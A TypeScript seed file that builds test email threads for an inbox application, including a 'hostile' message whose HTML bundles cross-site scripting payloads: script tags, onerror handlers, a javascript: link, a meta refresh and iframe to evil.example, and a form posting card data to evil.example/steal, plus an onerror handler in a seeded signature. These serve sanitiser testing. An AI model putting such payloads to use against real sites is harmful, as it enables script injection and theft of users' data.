import type { PlatformContext } from "../context";
import { messageTypeCodes } from "../../../src/cv_core/modules/conversations/models/message_type";
import { EMAIL_MESSAGES_COLLECTION, MESSAGES_COLLECTION } from "./chat_thread";
import { conversationContactId, seededConversationId } from "./conversations";
import { SEED_IDS } from "./ids";
import { SEED_BASE_MILLIS, wireTimestamp } from "./prng";

type Doc = Record<string, unknown>;

const { mumbai, london } = SEED_IDS.locations;
/** The inbox's second conversation holds the e-mail threads of every shape. */
export const EMAIL_CONVERSATION_ID = seededConversationId(mumbai, 1);
export const EMAIL_CONTACT_ID = conversationContactId(mumbai, 1);
export const EMAIL_THREADS = {
  desk: "hl-emt-desk",
  hostile: "hl-emt-hostile",
  newsletter: "hl-emt-newsletter",
  unreadable: "hl-emt-unreadable",
  long: "hl-emt-long",
} as const;
export const LONG_THREAD_LENGTH = 50;
const DESK = "Avery Harbor <admin@harbor-demo.test>";
const MINUTE = 60_000;

/** Every trick a hostile sender tries, with two quoted histories and one plain web link. */
export const HOSTILE_BODY = [
  '<meta http-equiv="refresh" content="0; url=https://evil.example/">',
  "<p onclick=\"window.parent.postMessage({handler:'newHeight',height:9999},'*')\">Dear guest,</p>",
  "<script>window.__hostileRan = true; document.title = 'owned';</script>",
  '<img src="x" onerror="window.__hostileRan = true">',
  '<p><a data-testid="hostile_js_link" href="javascript:window.__hostileRan=true">Claim your prize</a></p>',
  '<p><a data-testid="hostile_web_link" href="https://example.test/tour">See the tour page</a></p>',
  '<form action="https://evil.example/steal"><input name="card"><button>Pay</button></form>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<div class="gmail_quote"><blockquote>First quoted history</blockquote></div>',
  '<div class="gmail_quote"><blockquote>Second quoted history</blockquote></div>',
].join("\n");

/** A newsletter of about 300 KB: many sections of tables and images. */
function newsletterBody(): string {
  const section = (n: number) =>
    `<h2>Harbour news ${n}</h2><table style="width:100%"><tr><td><img src="https://example.test/n/${n}.png" alt="Issue picture ${n}" width="120"></td>` +
    `<td><p>${"Tides, moorings and the ferry timetable for the coming week. ".repeat(12)}</p></td></tr></table>`;
  return Array.from({ length: 330 }, (_, n) => section(n)).join("");
}

interface EmailFields extends Doc {
  thread: string;
  at: number;
}

function emailDoc(id: string, { thread, at, ...fields }: EmailFields, contactEmail: string): Doc {
  return {
    id,
    thread_id: thread,
    location_id: mumbai,
    conversation_id: EMAIL_CONVERSATION_ID,
    contact_id: EMAIL_CONTACT_ID,
    user_id: SEED_IDS.agencyAdminUserId,
    from: DESK,
    to: [contactEmail],
    cc: [],
    bcc: [],
    subject: "Your harbour tour",
    body: "<p>Thank you for writing to us.</p>",
    snippet: "Thank you for writing to us.",
    files: [],
    direction: "outbound",
    status: "delivered",
    date_added: wireTimestamp(at),
    deleted: false,
    ...fields,
  };
}

function threadMessage(id: string, at: number, subject: string, ids: readonly string[], body: string): Doc {
  return {
    id,
    alt_id: null,
    conversation_id: EMAIL_CONVERSATION_ID,
    location_id: mumbai,
    contact_id: EMAIL_CONTACT_ID,
    user_id: SEED_IDS.agencyAdminUserId,
    direction: "outbound",
    content_type: "text/html",
    type: messageTypeCodes.email,
    body,
    attachments: [],
    status: "delivered",
    date_added: wireTimestamp(at),
    date_updated: wireTimestamp(at),
    deleted: false,
    meta: { email: { subject, message_ids: [...ids] } },
  };
}

/**
 * The e-mail conversation: a thread of three with cc and bcc whose newest is scheduled, a hostile
 * thread with a deleted e-mail, a one-recipient newsletter with "to" as one text and a unicode
 * subject, a thread holding an e-mail without "from", and a long thread for the benchmark. The
 * contact has extra addresses and a time zone; the demo user has HTML signatures.
 */
export function seedEmailThreads(ctx: PlatformContext): void {
  const contact = ctx.docs.get(`contacts/${EMAIL_CONTACT_ID}`);
  const contactEmail = typeof contact?.data.email === "string" ? contact.data.email : "guest@example.test";
  ctx.docs.update(`contacts/${EMAIL_CONTACT_ID}`, {
    additionalEmails: [{ email: "guest.work@example.test" }, { email: "guest.home@example.test" }],
    timezone: "Asia/Kolkata",
  });
  const start = SEED_BASE_MILLIS - 26 * 60 * MINUTE;
  const threads: { id: string; subject: string; emails: [string, EmailFields][] }[] = [
    {
      id: EMAIL_THREADS.long,
      subject: "Daily harbour report",
      emails: Array.from({ length: LONG_THREAD_LENGTH }, (_, n): [string, EmailFields] => [
        `hl-em-long-${String(n).padStart(2, "0")}`,
        {
          thread: EMAIL_THREADS.long,
          at: start + n * MINUTE,
          subject: "Daily harbour report",
          body: `<h3>Report ${n}</h3><p>${"Calm water, light wind and every berth in use. ".repeat(8)}</p>`,
          snippet: `Report ${n}`,
        },
      ]),
    },
    {
      id: EMAIL_THREADS.unreadable,
      subject: "Broken sender",
      emails: [
        ["hl-em-nofrom", { thread: EMAIL_THREADS.unreadable, at: start + 60 * MINUTE, from: undefined }],
      ],
    },
    {
      id: EMAIL_THREADS.newsletter,
      subject: "Nouvelles du port ⚓ 港のニュース",
      emails: [
        [
          "hl-em-newsletter",
          {
            thread: EMAIL_THREADS.newsletter,
            at: start + 120 * MINUTE,
            to: contactEmail,
            subject: "Nouvelles du port ⚓ 港のニュース",
            body: newsletterBody(),
            snippet: "Tides, moorings and the ferry timetable",
            files: ["https://example.test/files/timetable.pdf", "https://example.test/files/map.png"],
          },
        ],
      ],
    },
    {
      id: EMAIL_THREADS.hostile,
      subject: "You have won a free tour",
      emails: [
        ["hl-em-hostile-deleted", { thread: EMAIL_THREADS.hostile, at: start + 180 * MINUTE, deleted: true }],
        [
          "hl-em-hostile",
          {
            thread: EMAIL_THREADS.hostile,
            at: start + 181 * MINUTE,
            from: `Prize Desk <prizes@example.test>`,
            direction: "inbound",
            user_id: null,
            subject: "You have won a free tour",
            body: HOSTILE_BODY,
            snippet: "Dear guest, claim your prize",
          },
        ],
      ],
    },
    {
      id: EMAIL_THREADS.desk,
      subject: "Booking for Saturday",
      emails: [
        [
          "hl-em-desk-1",
          {
            thread: EMAIL_THREADS.desk,
            at: start + 240 * MINUTE,
            cc: ["partner@example.test"],
            body: "<p>We have held two seats on Saturday's 10:00 harbour tour for you.</p><p>Reply to confirm.</p>",
            snippet: "We have held two seats on Saturday's 10:00 harbour tour for you.",
          },
        ],
        [
          "hl-em-desk-2",
          {
            thread: EMAIL_THREADS.desk,
            at: start + 250 * MINUTE,
            from: `Guest <guest.work@example.test>`,
            direction: "inbound",
            user_id: null,
            cc: ["partner@example.test", "office@example.test"],
            body: "<p>Could we bring a third person?</p>",
            snippet: "Could we bring a third person?",
          },
        ],
        [
          "hl-em-desk-3",
          {
            thread: EMAIL_THREADS.desk,
            at: start + 260 * MINUTE,
            cc: ["partner@example.test"],
            bcc: ["archive@example.test"],
            status: "scheduled",
            scheduled_timestamp: wireTimestamp(SEED_BASE_MILLIS + 400 * 24 * 60 * MINUTE),
            body: "<p>Of course, we will keep a seat.</p>",
            snippet: "Of course, we will keep a seat.",
          },
        ],
      ],
    },
  ];
  for (const thread of threads) {
    for (const [id, fields] of thread.emails) {
      const doc = emailDoc(id, fields, contactEmail);
      if (fields.from === undefined && "from" in fields) delete doc.from;
      ctx.docs.set(`${EMAIL_MESSAGES_COLLECTION}/${id}`, doc);
    }
    const last = thread.emails[thread.emails.length - 1]![1];
    const ids = thread.emails.map(([id]) => id);
    const body = String(last.snippet ?? thread.subject);
    ctx.docs.set(
      `${MESSAGES_COLLECTION}/${thread.id}`,
      threadMessage(thread.id, last.at, thread.subject, ids, body),
    );
  }
  const admin = ctx.docs.get(`users/${SEED_IDS.agencyAdminUserId}`);
  if (admin) {
    ctx.docs.update(admin.path, {
      userEmailSignature: {
        // The sanitiser must take the handler out of the signature before it is shown or sent.
        [mumbai]: {
          signature:
            '<p>Avery Harbor<br><b>Harbour Desk</b> <img src="x" alt="" onerror="window.__hostileRan = true"></p>',
          autofill: true,
        },
        [london]: { signature: "<p>Avery — London office</p>", autofill: false },
      },
    });
  }
}
